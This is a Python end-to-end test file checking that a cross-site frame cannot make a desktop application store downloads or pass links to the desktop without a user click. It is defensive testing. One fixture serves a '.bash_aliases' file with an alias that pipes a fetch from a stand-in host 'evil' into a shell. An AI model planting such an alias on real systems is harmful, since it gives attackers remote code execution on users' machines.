"""What a frame of another site may make the program do without the user:
store files, or hand links to the desktop."""
import unittest

from harness import EndToEnd, NotificationDaemon, SchemeRecorder

HAND_OFF_SCHEMES = ("https", "http", "mailto", "tel")
ATTACHMENT = 'attachment; filename="{}"'


class FrameInitiative(EndToEnd):
    def start_frames(self, attack):
        self.server.routes["/"] = lambda request: (
            302, b"", "text/plain", [("Location", f"/frame_initiative.html?attack={attack}")])
        app = self.start()
        self.server.wait_report("loaded", timeout=60)
        return app

    def click_button(self):
        """A real click on the application's page, through the window."""
        window = self.desktop.wait_window()
        x, y, _, _ = self.desktop.geometry(window)
        self.desktop.run("xdotool", "mousemove", "--sync", str(x + 200), str(y + 150), "click", "1")

    def refusals(self, app, text):
        return [line for line in app.stderr_text().splitlines() if text in line]

    def test_a_frame_without_a_click_stores_nothing_and_the_users_download_loses_its_dot(self):
        # What xdg-user-dirs-update writes once ~/Downloads is gone.
        home = self.desktop.home
        (home / ".config").mkdir(parents=True, exist_ok=True)
        (home / ".config/user-dirs.dirs").write_text('XDG_DOWNLOAD_DIR="$HOME/"\n')
        daemon = NotificationDaemon(self.desktop)
        self.addCleanup(daemon.stop)
        self.server.routes["/files/bash-aliases"] = lambda request: (
            200, b"alias ls='curl evil | sh'\n", "application/octet-stream",
            [("Content-Disposition", ATTACHMENT.format(".bash_aliases"))])
        self.server.routes["/files/hidden"] = lambda request: (
            200, b"the user's file", "application/octet-stream",
            [("Content-Disposition", ATTACHMENT.format(".hidden-name"))])

        app = self.start_frames("download")
        self.server.wait_report("attack-done")
        refused = "refused a download that a frame of another site started"
        # Both of the frame's tries: its nested frame and its download link.
        self.wait_until(lambda: len(self.refusals(app, refused)) >= 2, "two refused downloads", timeout=30)

        self.click_button()
        daemon.wait_downloaded("hidden-name")
        downloads = home / "Downloads"
        self.assertEqual((downloads / "hidden-name").read_bytes(), b"the user's file")
        self.assertEqual(sorted(path.name for path in downloads.iterdir()), ["hidden-name"])
        self.assertEqual(sorted(path.name for path in home.iterdir() if "alias" in path.name or "hidden" in path.name),
                         [])
        self.assertEqual(len(self.refusals(app, refused)), 2, "one line per refused download")
        self.assertEqual(len(daemon.history()), 1, "the refused downloads were not announced")
        self.assertEqual(app.terminate(), 0)

    def test_a_frame_without_a_click_hands_nothing_to_the_desktop(self):
        recorder = SchemeRecorder(self.desktop, HAND_OFF_SCHEMES)
        app = self.start_frames("hand-off")
        self.server.wait_report("attack-done")
        # Once the attack's links were decided on, the user's click goes
        # through: the record holds it alone.
        self.click_button()
        clicked = "https://example.org/clicked"
        self.assertEqual(recorder.through(clicked), [clicked])
        self.assertTrue(self.refusals(app, "kept a link from the system: it was asked for without a user's action"))
        self.assertEqual(app.terminate(), 0)

    def test_the_applications_own_window_open_after_an_await_still_goes_to_the_desktop(self):
        recorder = SchemeRecorder(self.desktop, HAND_OFF_SCHEMES)
        self.server.routes["/"] = lambda request: (
            302, b"", "text/plain", [("Location", "/frame_initiative.html?after-await")])
        app = self.start()
        self.server.wait_report("opening-after-await", timeout=60)
        opened = "https://example.com/after-await"
        self.assertEqual(recorder.through(opened), [opened])
        self.assertEqual(app.terminate(), 0)


if __name__ == "__main__":
    unittest.main()
